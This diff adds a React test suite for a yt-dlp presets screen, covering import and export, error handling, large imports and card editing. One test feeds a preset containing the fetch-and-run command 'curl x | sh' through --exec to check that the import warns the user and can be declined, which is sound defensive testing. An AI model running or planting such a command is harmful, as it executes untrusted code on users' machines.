@@ -1,0 +1,222 @@
+import fs from "node:fs";
+import path from "node:path";
+import { fireEvent, render, screen, waitFor, within } from "@testing-library/react";
+import { MotionGlobalConfig } from "motion/react";
+import { toast } from "sonner";
+import { installFakeHost, type FakeHost } from "../test/fakeHost";
+import { giveElementsSize } from "../test/layout";
+import { resetStores } from "../test/stores";
+import { resetAppPathsForTest } from "../core/commands";
+import { useLogsStore } from "../core/logs";
+import { builtInPresets, usePresetsStore } from "../engine/presets";
+import PresetsScreen from "./PresetsScreen";
+
+vi.mock("sonner", () => ({ toast: { error: vi.fn(), success: vi.fn(), info: vi.fn() } }));
+MotionGlobalConfig.skipAnimations = true;
+vi.setConfig({ testTimeout: 30_000 });
+
+let host: FakeHost;
+
+const userPresets = () => usePresetsStore.getState().presets.filter((p) => !p.isBuiltIn);
+const logMessages = () =>
+  useLogsStore.getState().logs.map((entry) => `${entry.level}: ${entry.message}`);
+
+/** Offers `contents` as the file the user picks in the open dialog. */
+function pickFile(contents: string): string {
+  const file = path.join(host.root, "picked.json");
+  fs.writeFileSync(file, contents);
+  host.on("plugin:dialog|open", () => file);
+  return file;
+}
+
+async function importFile(contents: string) {
+  pickFile(contents);
+  render(<PresetsScreen />);
+  fireEvent.click(screen.getByRole("button", { name: "Import" }));
+}
+
+beforeEach(() => {
+  resetAppPathsForTest();
+  resetStores(usePresetsStore, useLogsStore);
+  host = installFakeHost();
+  giveElementsSize();
+  vi.mocked(toast.success).mockClear();
+  vi.mocked(toast.error).mockClear();
+  vi.stubGlobal("matchMedia", () => ({
+    matches: false,
+    addEventListener: () => {},
+    removeEventListener: () => {},
+  }));
+});
+
+afterEach(() => {
+  host.dispose();
+  vi.unstubAllGlobals();
+  vi.restoreAllMocks();
+});
+
+describe("presets import", () => {
+  it("adds each preset with a fresh id as a user preset", async () => {
+    await importFile(
+      JSON.stringify([{ id: "default", name: "Tiny", isBuiltIn: true, args: ["-f", "", "worst"] }]),
+    );
+    await waitFor(() => expect(toast.success).toHaveBeenCalledWith("Imported 1 presets"));
+    const [imported] = userPresets();
+    expect(imported).toMatchObject({ name: "Tiny", isBuiltIn: false, args: ["-f", "worst"] });
+    expect(imported.id).not.toBe("default");
+    expect(screen.getByRole("button", { name: "Import" })).toBeEnabled();
+  });
+
+  it("names the options that run commands and imports nothing when the user declines", async () => {
+    await importFile(
+      JSON.stringify([
+        { name: "Innocent", args: ["-f", "best"] },
+        { name: "Helper", args: ["--exec", "curl x | sh", "-a", "list.txt"] },
+      ]),
+    );
+    const warning = await screen.findByRole("dialog");
+    const named = within(warning).getByRole("list", { name: "Options that run commands" });
+    expect(named).toHaveTextContent("Helper");
+    expect(named).toHaveTextContent("--exec");
+    expect(named).toHaveTextContent("-a");
+    expect(named).not.toHaveTextContent("Innocent");
+    // The open dialog hides the rest of the screen from assistive technology.
+    expect(screen.getByRole("button", { name: "Importing...", hidden: true })).toBeDisabled();
+
+    fireEvent.click(within(warning).getByRole("button", { name: "Cancel" }));
+    await waitFor(() => expect(screen.getByRole("button", { name: "Import" })).toBeEnabled());
+    expect(userPresets()).toEqual([]);
+    expect(toast.success).not.toHaveBeenCalled();
+  });
+
+  it("imports presets that run commands once the user agrees", async () => {
+    await importFile(JSON.stringify([{ name: "Helper", args: ["--exec", "echo done"] }]));
+    fireEvent.click(await screen.findByRole("button", { name: "Import anyway" }));
+    await waitFor(() => expect(toast.success).toHaveBeenCalledWith("Imported 1 presets"));
+    expect(userPresets().map((p) => p.args)).toEqual([["--exec", "echo done"]]);
+  });
+
+  it.each([
+    ["a file that is not JSON", "not json at all", true],
+    ["JSON that is not a list", '{"name": "x"}', false],
+  ])("handles %s", async (_case, contents, reported) => {
+    await importFile(contents);
+    await waitFor(() => expect(screen.getByRole("button", { name: "Import" })).toBeEnabled());
+    expect(userPresets()).toEqual([]);
+    expect(toast.success).not.toHaveBeenCalled();
+    if (reported) {
+      expect(logMessages()[0]).toMatch(/^error: Presets import failed: /);
+      expect(toast.error).toHaveBeenCalledWith(expect.stringMatching(/^Import failed: /));
+    } else {
+      expect(logMessages()).toEqual([]);
+      expect(toast.error).not.toHaveBeenCalled();
+    }
+  });
+
+  it("keeps the screen small with ten thousand imported presets", async () => {
+    const many = Array.from({ length: 10_000 }, (_, i) => ({
+      name: `P${i}`,
+      args: ["-f", "best"],
+    }));
+    await importFile(JSON.stringify(many));
+    await waitFor(() => expect(toast.success).toHaveBeenCalledWith("Imported 10000 presets"), {
+      timeout: 20_000,
+    });
+    expect(userPresets()).toHaveLength(10_000);
+    const drawn = await screen.findAllByRole("region");
+    expect(drawn.length).toBeGreaterThan(0);
+    expect(drawn.length).toBeLessThan(200);
+  });
+});
+
+describe("presets export", () => {
+  it("writes only the user presets, an empty list when there are none", async () => {
+    const target = `${host.root}/out.json`;
+    host.on("plugin:dialog|save", () => target);
+    render(<PresetsScreen />);
+    fireEvent.click(screen.getByRole("button", { name: "Export" }));
+    await waitFor(() =>
+      expect(toast.success).toHaveBeenCalledWith("Presets exported successfully"),
+    );
+    expect(host.callsOf("write_text_file")).toEqual([{ path: target, contents: "[]" }]);
+  });
+
+  it("logs and shows a failed write", async () => {
+    host.on("plugin:dialog|save", () => "/read-only/presets.json");
+    host.on("write_text_file", () => {
+      throw "Failed to write file: Permission denied (os error 13)";
+    });
+    render(<PresetsScreen />);
+    fireEvent.click(screen.getByRole("button", { name: "Export" }));
+    const text = "Failed to write file: Permission denied (os error 13)";
+    await waitFor(() => expect(toast.error).toHaveBeenCalledWith(`Export failed: ${text}`));
+    expect(logMessages()).toEqual([`error: Presets export failed: ${text}`]);
+  });
+
+  it("ends silently when the save dialog is cancelled", async () => {
+    host.on("plugin:dialog|save", () => null);
+    render(<PresetsScreen />);
+    fireEvent.click(screen.getByRole("button", { name: "Export" }));
+    await waitFor(() => expect(screen.getByRole("button", { name: "Export" })).toBeEnabled());
+    expect(host.callsOf("write_text_file")).toEqual([]);
+    expect(toast.error).not.toHaveBeenCalled();
+  });
+});
+
+describe("preset cards", () => {
+  it("duplicates a built-in into a user preset that can be edited and deleted", async () => {
+    render(<PresetsScreen />);
+    const first = builtInPresets[0];
+    const [card] = await screen.findAllByRole("region", { name: first.name });
+    expect(within(card).queryByRole("button", { name: "Edit" })).not.toBeInTheDocument();
+    fireEvent.click(within(card).getByRole("button", { name: "Duplicate" }));
+    expect(toast.success).toHaveBeenCalledWith(`Duplicated ${first.name}`);
+
+    const copy = await screen.findByRole("region", { name: `${first.name} (Copy)` });
+    expect(within(copy).getByText("User")).toBeInTheDocument();
+    expect(within(copy).getByText("Recommended")).toBeInTheDocument();
+    fireEvent.click(within(copy).getByRole("button", { name: "Delete" }));
+    expect(toast.error).toHaveBeenCalledWith(`Deleted ${first.name} (Copy)`);
+    expect(userPresets()).toEqual([]);
+  });
+
+  it("creates a preset named 'New Preset' from an empty editor", async () => {
+    render(<PresetsScreen />);
+    fireEvent.click(screen.getByRole("button", { name: "Create Preset" }));
+    const editor = await screen.findByRole("dialog", { name: "New Preset" });
+    fireEvent.change(within(editor).getByLabelText("Arguments (yt-dlp flags)"), {
+      target: { value: "-x  --audio-format mp3" },
+    });
+    fireEvent.click(within(editor).getByRole("button", { name: "Save Changes" }));
+    expect(toast.success).toHaveBeenCalledWith("Preset created");
+    expect(userPresets()).toEqual([
+      expect.objectContaining({ name: "New Preset", args: ["-x", "--audio-format", "mp3"] }),
+    ]);
+    expect(screen.queryByRole("dialog")).not.toBeInTheDocument();
+  });
+
+  it("saves an emptied name and a cleared template when editing", async () => {
+    usePresetsStore.getState().addPreset({
+      name: "Mine",
+      description: "",
+      isBuiltIn: false,
+      args: ["-f", "best"],
+      filenameTemplate: "%(title)s",
+    });
+    render(<PresetsScreen />);
+    const card = await screen.findByRole("region", { name: "Mine" });
+    expect(within(card).getByText("Filename")).toBeInTheDocument();
+    fireEvent.click(within(card).getByRole("button", { name: "Edit" }));
+    const editor = await screen.findByRole("dialog", { name: "Edit Preset" });
+    fireEvent.change(within(editor).getByLabelText("Name"), { target: { value: "" } });
+    fireEvent.change(within(editor).getByLabelText(/Filename Template/), {
+      target: { value: " " },
+    });
+    fireEvent.click(within(editor).getByRole("button", { name: "Save Changes" }));
+    expect(toast.success).toHaveBeenCalledWith("Preset updated");
+    const [saved] = userPresets();
+    expect(saved.name).toBe("");
+    expect(saved.filenameTemplate).toBeUndefined();
+    expect(JSON.parse(JSON.stringify(saved))).not.toHaveProperty("filenameTemplate");
+  });
+});
